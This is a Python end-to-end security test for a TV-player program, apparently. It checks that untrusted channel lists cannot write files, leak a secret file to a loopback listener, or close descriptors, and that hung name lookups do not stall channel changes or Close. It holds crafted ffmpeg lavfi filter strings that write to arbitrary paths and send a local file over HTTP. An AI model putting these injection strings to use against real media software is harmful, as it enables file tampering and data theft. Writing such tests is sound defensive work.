#!/usr/bin/env python3
"""Channel lists are downloaded from anywhere: what a list says cannot write or send the user's
files or close the program's descriptors, and a hung name lookup holds neither a channel change
nor Close."""
import os
import socket
import tempfile
import threading
import time

from harness import e2e_case
from harness.child_processes import wait_until
from harness.zentavi_app import CLOSE, channel_list

HUNG_HOST = "tv.hung-lookup.test"


class Collector:
    """A loopback port that records whoever connects: where a leaked file would be sent."""

    def __init__(self):
        self.socket = socket.socket()
        self.socket.bind(("127.0.0.1", 0))
        self.socket.listen(8)
        self.port = self.socket.getsockname()[1]
        self.connections = 0
        threading.Thread(target=self._accept, daemon=True).start()

    def _accept(self):
        while True:
            try:
                conn, _ = self.socket.accept()
            except OSError:
                return
            self.connections += 1
            conn.close()

    def close(self):
        self.socket.close()


class UntrustedLists(e2e_case.EndToEndTest):
    def test_attacks_from_a_list_do_nothing_and_the_next_channel_plays(self):
        folder = tempfile.mkdtemp(prefix="zentavi-e2e-target-")
        written = os.path.join(folder, "written")
        relative = "zentavi-e2e-written-%d" % os.getpid()  # the program runs in /
        secret = os.path.join(folder, "secret")
        with open(secret, "w") as f:
            f.write("the user's own bytes")
        collector = Collector()
        self.addCleanup(collector.close)
        write = ("av://lavfi:sine=d=0.3,ametadata=mode=add:key=x:value=WRITTEN,"
                 "ametadata=mode=print:file=")
        attacks = [
            ("写文件", write + written),
            ("写相对路径", write + relative),
            ("外发文件", "av://lavfi:amovie=%s:f=u8,ametadata=mode=add:key=k:value=v,"
                     "ametadata=mode=print:file='http\\://127.0.0.1\\:%d/leak'"
             % (secret, collector.port)),
        ] + [("关描述符 %d" % fd, "fdclose://%d" % fd) for fd in range(3, 12)]
        good = "/live/after-attacks.ts"
        app = self.launch({"0.dat": channel_list(attacks + [("好台", self.station.url(good))])})

        for index, (name, _) in enumerate(attacks):
            with self.subTest(attack=name):
                app.pick_channel(index)
                app.play()
                time.sleep(1.5)
                app.assert_running()
                self.assert_no_dialog(app)
        time.sleep(2)
        self.assertFalse(os.path.exists(written), "a list wrote a file")
        self.assertFalse(os.path.exists(os.path.join("/", relative)), "a list wrote a file")
        self.assertEqual(collector.connections, 0, "a list sent a file out")

        app.pick_channel(len(attacks))
        app.play()
        self.station.wait_for_request(good, self.started)
        app.wait_for_moving_picture()

    def hung_then_good(self, good):
        hung = "http://%s:%d/live/never.ts" % (HUNG_HOST, self.station.port)
        return {"0.dat": channel_list([("卡台", hung), ("好台", self.station.url(good))])}

    def test_channel_change_away_from_a_hung_lookup_plays_at_once(self):
        good = "/live/after-hung-lookup.ts"
        app = self.launch(self.hung_then_good(good), preload=self.lookup_shim())
        app.play()
        time.sleep(1)
        app.pick_channel(1)
        pressed = time.monotonic()
        app.play()
        # Without a fresh core the change waits for the lookup, two minutes here.
        self.station.wait_for_request(good, self.started, timeout=15)
        app.wait_for_moving_picture()
        print("\n  channel change away from a hung lookup: first request after %.2f s"
              % (time.monotonic() - pressed))

    def test_close_during_a_hung_lookup_ends_within_three_seconds(self):
        app = self.launch(self.hung_then_good("/live/unused.ts"), preload=self.lookup_shim())
        app.play()
        time.sleep(1)
        pressed = time.monotonic()
        app.click(CLOSE)
        self.assertEqual(app.wait_for_exit(timeout=10), 0)
        self.assertLess(time.monotonic() - pressed, 3.0)


if __name__ == "__main__":
    e2e_case.main()
